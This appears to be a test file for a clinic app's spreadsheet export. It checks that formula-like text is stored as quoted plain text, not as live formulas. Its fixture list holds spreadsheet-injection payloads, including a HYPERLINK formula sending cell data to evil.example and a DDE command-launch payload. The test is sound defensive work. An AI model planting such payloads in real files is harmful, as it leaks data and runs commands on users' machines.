// Text that a spreadsheet could take for a formula ("=HYPERLINK(...)", "+cmd|...", "@SUM(...)") is
// written as text with the quote-prefix style, so it stays text when a cell is edited; its visible
// text is what was written. Read back from the file itself: the library's reader drops that style.
import ExcelJS from 'exceljs';
import JSZip from 'jszip';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startServer, type TestServer } from '../helpers.js';
import { insertVisits } from '../money-fixtures.js';

let server: TestServer;
let file: ArrayBuffer;

const FORMULA_LIKE = [
  '=HYPERLINK("http://evil.example/?d="&A1,"افتح")',
  "+cmd|' /C calc'!A0",
  '-2+3',
  '@SUM(1+1)',
  '\tكشف بتاب',
  '\rكشف بسطر',
];
const PLAIN = ['كشف عادي', '2=3', 'a-b'];

beforeAll(async () => {
  server = await startServer();
  const admin = await server.admin();
  const patient = await server.patient({ name: 'سارة', phone: '01012345678' });
  insertVisits(
    server,
    [...FORMULA_LIKE, ...PLAIN].map((type) => ({
      user: patient.user.id,
      date: '2025-03-02',
      status: 'completed' as const,
      type,
    })),
  );
  const link = await server.api<{ data: { url: string } }>(
    'GET',
    '/admin/export-link?type=appointments&from=2025-03-01&to=2025-03-10',
    { token: admin.token },
  );
  const url = new URL(link.body.data.url);
  file = await (await fetch(`${server.baseUrl}${url.pathname}${url.search}`)).arrayBuffer();
});
afterAll(() => server.close());

/** The checkup type column's cells (E) with their format's quote prefix, from the file's XML. */
async function typeCells(): Promise<Array<{ text: string; quotePrefix: boolean }>> {
  const zip = await JSZip.loadAsync(file);
  const styles = await zip.file('xl/styles.xml')!.async('string');
  const formats = [
    ...styles
      .split('<cellXfs')[1]
      .split('</cellXfs>')[0]
      .matchAll(/<xf\b[^>]*>/g),
  ].map(([xf]) => /\bquotePrefix="1"/.test(xf));
  const sheet = await zip.file('xl/worksheets/sheet1.xml')!.async('string');
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(file);
  const read = workbook.worksheets[0];
  return [...sheet.matchAll(/<c r="E(\d+)"([^>]*)>/g)]
    .filter(([, row]) => row !== '1')
    .map(([, row, attributes]) => {
      const style = Number(/\bs="(\d+)"/.exec(attributes)?.[1] ?? 0);
      const cell = read.getCell(`E${row}`);
      expect(cell.type).toBe(ExcelJS.ValueType.String);
      return { text: cell.value as string, quotePrefix: formats[style] };
    });
}

describe('formula-looking text in an export', () => {
  it('is written as text with the quote prefix and its text unchanged; other text has none', async () => {
    expect(await typeCells()).toEqual([
      // A file's reader turns a bare carriage return into a line feed (XML's line ends): still a
      // line break first, never a formula.
      ...FORMULA_LIKE.map((text) => ({ text: text.replace('\r', '\n'), quotePrefix: true })),
      ...PLAIN.map((text) => ({ text, quotePrefix: false })),
    ]);
  });

  it('leaves every cell a value: no formula in the file', async () => {
    const zip = await JSZip.loadAsync(file);
    expect(await zip.file('xl/worksheets/sheet1.xml')!.async('string')).not.toMatch(/<f>|<f /);
  });
});
